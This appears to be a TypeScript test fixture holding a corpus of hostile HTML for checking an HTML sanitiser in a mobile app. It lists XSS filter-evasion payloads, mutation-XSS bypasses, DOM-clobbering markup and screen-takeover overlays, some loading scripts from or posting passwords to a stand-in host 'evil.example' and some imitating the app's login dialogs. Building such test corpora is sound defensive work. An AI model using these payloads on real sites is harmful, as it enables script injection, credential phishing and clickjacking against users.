/**
 * Hostile HTML, as public XSS filter-evasion cheat sheets and the sanitiser's published bypasses
 * write it, plus bodies that would take the screen over without running anything: overlays, the
 * control kit's own dialog and toast classes, and markup too wide for a phone. Every script in it
 * calls `alert` (or names `__pwned`), so that a test can tell whether any of it ran.
 */
export interface Hostile {
  name: string
  html: string
}

const GIF = 'data:image/gif;base64,R0lGODlhAQABAIAAAAAAAP///yH5BAEAAAAALAAAAAABAAEAAAIBRAA7'
const EVIL = 'https://evil.example'

/** Code that would run: scripts, handlers, script addresses and their encodings. */
export const scripts: Hostile[] = [
  { name: 'script', html: '<script>alert(1)</script>' },
  { name: 'script src, upper case', html: `<SCRIPT SRC=${EVIL}/xss.js></SCRIPT>` },
  { name: 'script with a slash for a space', html: `<SCRIPT/XSS SRC="${EVIL}/xss.js"></SCRIPT>` },
  { name: 'script in doubled brackets', html: '<<SCRIPT>alert("XSS");//\\<</SCRIPT>' },
  { name: 'script after a broken image tag', html: '<IMG """><SCRIPT>alert("XSS")</SCRIPT>"\\>' },
  { name: 'script with ">" in an attribute', html: `<SCRIPT a=">" SRC="${EVIL}/xss.js"></SCRIPT>` },
  { name: 'script after a closed title', html: '</TITLE><SCRIPT>alert("XSS");</SCRIPT>' },
  { name: 'img javascript src', html: '<IMG SRC="javascript:alert(\'XSS\');">' },
  { name: 'img javascript src, mixed case, unquoted', html: "<IMG SRC=JaVaScRiPt:alert('XSS')>" },
  { name: 'img javascript src in backticks', html: '<IMG SRC=`javascript:alert("RSnake says, \'XSS\'")`>' },
  {
    name: 'img src in decimal entities',
    html: '<IMG SRC=&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;&#97;&#108;&#101;&#114;&#116;&#40;&#49;&#41;>',
  },
  {
    name: 'img onerror in padded decimal entities',
    html: '<img src=x onerror="&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058&#0000097&#0000108&#0000101&#0000114&#0000116&#0000040&#0000049&#0000041">',
  },
  {
    name: 'img src in hex entities',
    html: '<IMG SRC=&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A&#x61&#x6C&#x65&#x72&#x74&#x28&#x31&#x29>',
  },
  { name: 'tab inside the scheme', html: '<IMG SRC="jav\tascript:alert(1);">' },
  { name: 'encoded tab inside the scheme', html: '<IMG SRC="jav&#x09;ascript:alert(1);">' },
  { name: 'encoded newline inside the scheme', html: '<a href="jav&#x0A;ascript:alert(1)">链接</a>' },
  { name: 'control character before the scheme', html: '<a href=" &#14;  javascript:alert(1);">链接</a>' },
  { name: 'named entity colon', html: '<a href="javascript&colon;alert(1)">链接</a>' },
  { name: 'vbscript', html: '<a href="vbscript:msgbox(1)">链接</a>' },
  { name: 'data html link', html: '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">链接</a>' },
  { name: 'img onerror', html: '<img src=x onerror=alert(1)>' },
  { name: 'img onerror with a slash', html: '<IMG SRC=/ onerror="alert(String.fromCharCode(88,83,83))"></img>' },
  { name: 'img onmouseover', html: '<IMG SRC=# onmouseover="alert(1)">' },
  { name: 'link onmouseover', html: '<a onmouseover="alert(document.cookie)">xxs link</a>' },
  { name: 'svg onload', html: "<svg/onload=alert('XSS')>" },
  { name: 'body onload', html: "<BODY ONLOAD=alert('XSS')>" },
  { name: 'body handler with odd characters', html: '<BODY onload!#$%&()*~+-_.,:;?@[/|\\]^`=alert("XSS")>' },
  { name: 'body onpageshow', html: '<body onpageshow=alert(1)>' },
  { name: 'details ontoggle', html: '<details open ontoggle=alert(1)><summary>x</summary></details>' },
  { name: 'marquee onstart', html: '<marquee onstart=alert(1)>滚动</marquee>' },
  { name: 'audio onerror', html: '<audio src=x onerror=alert(1)></audio>' },
  { name: 'video source onerror', html: '<video><source onerror="alert(1)"></video>' },
  { name: 'autofocus input', html: '<input autofocus onfocus=alert(1)>' },
  { name: 'autofocus select', html: '<select autofocus onfocus=alert(1)><option>1</option></select>' },
  { name: 'autofocus textarea', html: '<textarea autofocus onfocus=alert(1)></textarea>' },
  { name: 'isindex', html: '<isindex type=image src=1 onerror=alert(1)>' },
  { name: 'input image', html: '<INPUT TYPE="IMAGE" SRC="javascript:alert(\'XSS\');">' },
  { name: 'button formaction', html: '<form><button formaction=javascript:alert(1)>提交</button></form>' },
  {
    name: 'form to elsewhere',
    html: `<form action="${EVIL}/steal"><input name=p type=password placeholder="请输入密码"><button>登录</button></form>`,
  },
  { name: 'body background', html: '<BODY BACKGROUND="javascript:alert(\'XSS\')">' },
  { name: 'table background', html: '<TABLE BACKGROUND="javascript:alert(\'XSS\')"><TR><TD>x</TD></TR></TABLE>' },
  { name: 'cell background', html: '<TABLE><TD BACKGROUND="javascript:alert(\'XSS\')">x</TD></TABLE>' },
  { name: 'img dynsrc and lowsrc', html: '<IMG DYNSRC="javascript:alert(1)"><IMG LOWSRC="javascript:alert(1)">' },
  { name: 'bgsound', html: '<BGSOUND SRC="javascript:alert(\'XSS\');">' },
  { name: 'br size with a script entity', html: '<BR SIZE="&{alert(\'XSS\')}">' },
  { name: 'stylesheet link', html: '<LINK REL="stylesheet" HREF="javascript:alert(\'XSS\');">' },
  { name: 'style import', html: `<STYLE>@import'${EVIL}/xss.css';</STYLE>` },
  {
    name: 'style with a script list image',
    html: '<STYLE>li {list-style-image: url("javascript:alert(\'XSS\')");}</STYLE><UL><LI>XSS</br>',
  },
  { name: 'style binding', html: `<STYLE>BODY{-moz-binding:url("${EVIL}/xssmoz.xml#xss")}</STYLE>` },
  { name: 'style of type script', html: '<STYLE TYPE="text/javascript">alert(\'XSS\');</STYLE>' },
  { name: 'style expression', html: '<IMG STYLE="xss:expr/*XSS*/ession(alert(\'XSS\'))">' },
  { name: 'width expression', html: '<DIV STYLE="width: expression(alert(\'XSS\'));">x</DIV>' },
  { name: 'behavior', html: '<XSS STYLE="behavior: url(xss.htc);">x</XSS>' },
  { name: 'background image with a script', html: '<DIV STYLE="background-image: url(javascript:alert(\'XSS\'))">x</DIV>' },
  {
    name: 'background image in CSS escapes',
    html: '<DIV STYLE="background-image:\\0075\\0072\\006C\\0028\'\\006a\\0061\\0076\\0061\\0073\\0063\\0072\\0069\\0070\\0074\\003a\\0061\\006c\\0065\\0072\\0074\\0028\\0031\\0029\'\\0029">x</DIV>',
  },
  { name: 'meta refresh to a script', html: '<META HTTP-EQUIV="refresh" CONTENT="0;url=javascript:alert(\'XSS\');">' },
  {
    name: 'meta refresh to data',
    html: '<META HTTP-EQUIV="refresh" CONTENT="0;url=data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">',
  },
  { name: 'meta viewport', html: '<meta name="viewport" content="width=2000, user-scalable=no">' },
  { name: 'iframe javascript', html: '<IFRAME SRC="javascript:alert(\'XSS\');"></IFRAME>' },
  { name: 'iframe srcdoc', html: '<iframe srcdoc="<script>alert(1)</script>"></iframe>' },
  { name: 'frameset', html: '<FRAMESET><FRAME SRC="javascript:alert(\'XSS\');"></FRAMESET>' },
  { name: 'base', html: '<BASE HREF="javascript:alert(\'XSS\');//">' },
  { name: 'object', html: `<OBJECT TYPE="text/x-scriptlet" DATA="${EVIL}/scriptlet.html"></OBJECT>` },
  { name: 'object javascript', html: '<object data="javascript:alert(1)"></object>' },
  { name: 'embed svg', html: '<EMBED SRC="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+PC9zdmc+" type="image/svg+xml">' },
  { name: 'svg link', html: '<svg><a xlink:href="javascript:alert(1)"><text x="20" y="20">XSS</text></a></svg>' },
  {
    name: 'svg animate into a script link',
    html: '<svg><animate xlink:href=#xss attributeName=href values=javascript:alert(1) /><a id=xss><text x=20 y=20>XSS</text></a></svg>',
  },
  { name: 'svg set handler', html: '<svg><set attributeName=onmouseover to=alert(1)></svg>' },
  { name: 'math link', html: '<math href="javascript:alert(1)">CLICKME</math>' },
  { name: 'math maction', html: '<math><maction actiontype="statusline#x" xlink:href="javascript:alert(1)">CLICKME</maction></math>' },
  { name: 'template', html: '<template><script>alert(1)</script><img src=x onerror=alert(1)></template>' },
  { name: 'link that opens in the app', html: '<a href="https://example.com" target=_self>外链</a>' },
  { name: 'link that keeps an opener', html: '<a href="https://example.com" target="_top" rel="opener">外链</a>' },
  {
    name: 'image map area',
    html: `<img src="${GIF}" usemap="#m"><map name=m><area shape=rect coords=0,0,9,9 href="https://example.com" target=_self></map>`,
  },
]

/** Markup that parses one way, serialises and parses another (the sanitiser's published bypasses among them). */
export const mutations: Hostile[] = [
  { name: 'svg, p and style', html: '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">' },
  {
    name: 'math, table and mglyph',
    html: '<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=alert(1)&gt;">',
  },
  {
    name: 'nested forms and mglyph',
    html: '<form><math><mtext></form><form><mglyph><svg><mtext><style><path id="</style><img onerror=alert(1) src>">',
  },
  {
    name: 'headings and mglyph',
    html: '<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title="</style><img src onerror=\'alert(1)\'>"></style></h1>',
  },
  { name: 'svg, p and style title', html: '<svg><p><style><g title="</style><img src=x onerror=alert(1)>">' },
  { name: 'svg style', html: '<svg><style><img src=x onerror=alert(1)></style></svg>' },
  { name: 'noscript', html: '<noscript><p title="</noscript><img src=x onerror=alert(1)>">' },
  { name: 'xmp', html: '<xmp><p title="</xmp><img src=x onerror=alert(1)>">' },
  { name: 'noembed', html: '<noembed><img title="</noembed><img src=x onerror=alert(1)>"></noembed>' },
  { name: 'noframes', html: '<noframes><p title="</noframes><img src=x onerror=alert(1)>"></noframes>' },
  { name: 'textarea', html: '<textarea><p title="</textarea><img src=x onerror=alert(1)>"></textarea>' },
  { name: 'listing', html: '<listing>&lt;img src=1 onerror=alert(1)&gt;</listing>' },
  { name: 'plaintext', html: '<plaintext><img src=x onerror=alert(1)>' },
  { name: 'tag text inside an attribute', html: `<img src="${GIF}" title="<img src=x onerror=alert(1) x=">` },
  { name: 'comment that closes early', html: '<!--><img src=x onerror=alert(1)>-->' },
  { name: 'processing instruction', html: '<?xml ><img src=x onerror=alert(1)>?>' },
  { name: 'cdata in html', html: '<![CDATA[><img src=x onerror=alert(1)>]]>' },
  { name: 'table foster parenting', html: '<table><img src=x onerror=alert(1)><tr><td>x</td></tr></table>' },
  { name: 'select and template', html: '<select><template><img src=x onerror=alert(1)></template></select>' },
  {
    name: 'document clobbering',
    html: '<img name=getElementById><form id=attributes></form><a id=__norvel></a><img name=cookie><a id=defaultView></a>',
  },
  { name: 'ids of the app', html: '<p id="app">x</p><label for="ui-mobile">手机号</label><a name="top">y</a>' },
]

/** Bodies that run nothing but would cover the app, look like its own dialogs, or run off the screen. */
export const takeovers: Hostile[] = [
  {
    name: 'link over the whole screen',
    html: `<a href="${EVIL}/" style="position:fixed;inset:0;z-index:9999;background:rgba(0,0,0,.01)">点此查看</a>`,
  },
  {
    name: 'absolute link over the title bar',
    html: `<a href="${EVIL}/" style="position:absolute;top:-300px;left:0;width:100vw;height:100vh;display:block">x</a>`,
  },
  { name: 'sticky cover', html: '<div style="position:sticky;top:0;z-index:99999;height:100vh;background:#fff">置顶</div>' },
  {
    name: 'fixed with !important',
    html: `<a href="${EVIL}/" style="position:fixed!important;top:0!important;left:0;right:0;bottom:0;z-index:2147483647">x</a>`,
  },
  { name: 'position in CSS escapes', html: `<a href="${EVIL}/" style="posit\\69 on:fixed;inset:0">x</a>` },
  {
    name: 'position twice, the second wins',
    html: `<a href="${EVIL}/" style="position:static;position:fixed;top:0;bottom:0;left:0;right:0">x</a>`,
  },
  { name: 'transform out of the box', html: '<div style="transform:translateY(-300px);height:50px;background:red">上移</div>' },
  { name: 'translate, rotate and scale', html: '<div style="translate:0 -300px">一</div><div style="rotate:180deg;scale:8">二</div>' },
  { name: 'zoom', html: '<div style="zoom:20">放大</div>' },
  { name: 'negative margin over the header', html: '<div style="margin-top:-400px;height:100px;background:red">盖住标题</div>' },
  { name: 'negative side margins', html: '<div style="margin-left:-1000px;width:3000px;background:red">越界</div>' },
  { name: 'negative indent', html: '<p style="text-indent:-9999px">缩进</p>' },
  { name: 'margin computed below zero', html: '<div style="margin-top:calc(-1 * 400px)">x</div>' },
  {
    name: 'shadow over everything',
    html: '<div style="box-shadow:0 0 0 9999px rgba(0,0,0,.6);outline:9999px solid rgba(0,0,0,.6)">x</div>',
  },
  { name: 'background from elsewhere', html: `<div style="background:url(${EVIL}/bg.png);height:40px">x</div>` },
  { name: 'anchored to the title bar', html: '<div style="position:absolute;position-anchor:--x;top:anchor(top)">x</div>' },
  { name: 'open dialog', html: `<dialog open>登录已过期<a href="${EVIL}/login">确定</a></dialog>` },
  { name: 'popover', html: '<div popover="manual" id="p">弹出</div><button popovertarget="p">打开</button>' },
  { name: 'overlay of the control kit', html: '<div class="van-overlay"></div>' },
  { name: 'overlay of the control kit, raised', html: '<div class="van-overlay" style="z-index:2000;display:block"></div>' },
  {
    name: 'dialog of the control kit',
    html:
      '<div class="van-popup van-popup--center van-dialog" role="dialog"><div class="van-dialog__header">提示</div>' +
      '<div class="van-dialog__content"><div class="van-dialog__message">登录已过期，是否跳转登录页面？</div></div>' +
      `<div class="van-hairline--top van-dialog__footer"><a class="van-button van-button--default van-button--large van-dialog__cancel" href="${EVIL}/login">取消</a>` +
      `<a class="van-button van-button--default van-button--large van-dialog__confirm" href="${EVIL}/login">确定</a></div></div>`,
  },
  {
    name: 'bottom sheet of the control kit',
    html: `<div class="van-popup van-popup--bottom van-action-sheet"><a href="${EVIL}/login" class="van-action-sheet__item">重新登录</a></div>`,
  },
  {
    name: 'toast of the control kit',
    html: '<div class="van-toast van-toast--middle van-toast--text"><div class="van-toast__text">登录已过期</div></div>',
  },
  {
    name: 'classes of the app',
    html: '<div class="page-host"><div class="page-frame"><div class="page-nav">假标题</div></div></div><div class="drag-button">新建</div>',
  },
  {
    name: 'a very wide block',
    html: '<div style="width:3000px;background:#eee">宽</div><div style="min-width:2000px">宽</div><div style="width:calc(100vw + 500px)">宽</div>',
  },
  { name: 'huge padding and borders', html: '<div style="padding-left:5000px">x</div><div style="border-left:5000px solid red">x</div>' },
  {
    name: 'huge letters',
    html: '<div style="font-size:400px">巨</div><div style="letter-spacing:500px">字字</div><p style="word-spacing:900px">a b</p>',
  },
  { name: 'text that will not wrap', html: `<div style="white-space:nowrap">${'不换行的长文本'.repeat(40)}</div>` },
  { name: 'a long word and a long address', html: `<p>${'a'.repeat(600)}</p><p>https://example.com/${'path/'.repeat(80)}</p>` },
  { name: 'a long preformatted line', html: `<pre>${'const x = 1; '.repeat(80)}</pre>` },
  { name: 'a wide image', html: `<img src="${GIF}" width="3000" height="200"><img src="${GIF}" style="width:3000px">` },
  { name: 'an image with huge spacing', html: `<img src="${GIF}" hspace="2000" vspace="2000">` },
  { name: 'a wide table', html: `<table border=1><tr>${'<td>一列较长的表格内容</td>'.repeat(30)}</tr></table>` },
  { name: 'a table with huge spacing', html: '<table border=500 cellpadding=500 cellspacing=500><tr><td>格</td></tr></table>' },
  { name: 'a table and cells of fixed width', html: '<table width=3000><tr><td width=2000 nowrap>宽格</td><td>二</td></tr></table>' },
  { name: 'a cell spanning a thousand columns', html: '<table><tr><td colspan=1000>跨列</td></tr><tr><td>一</td></tr></table>' },
  {
    name: 'flex and grid rows',
    html: `<div style="display:flex">${'<span>项</span>'.repeat(200)}</div><div style="display:grid;grid-template-columns:repeat(50,100px)">${'<span>格</span>'.repeat(50)}</div>`,
  },
  { name: 'wide columns', html: `<div style="columns:10;column-width:500px">${'多栏'.repeat(100)}</div>` },
  { name: 'nested big text', html: `${'<big>'.repeat(30)}大${'</big>'.repeat(30)}` },
  { name: 'nested headings', html: `${'<h1><b>'.repeat(10)}标题${'</b></h1>'.repeat(10)}` },
  { name: 'nested relative font sizes', html: `${'<span style="font-size:3em">'.repeat(8)}字${'</span>'.repeat(8)}` },
  { name: 'a float past the edge', html: '<div style="float:right;width:5000px;margin-right:-100px">浮动</div>' },
]

export const corpus: Hostile[] = [...scripts, ...mutations, ...takeovers]
